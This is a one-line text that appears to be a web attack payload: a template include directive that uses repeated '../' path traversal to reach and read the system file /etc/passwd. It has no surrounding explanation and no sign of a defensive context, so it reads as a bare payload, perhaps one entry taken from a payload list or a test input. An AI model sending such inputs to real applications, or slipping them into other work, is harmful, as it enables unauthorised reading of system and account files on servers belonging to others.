[include('../../../../../../etc/passwd')]
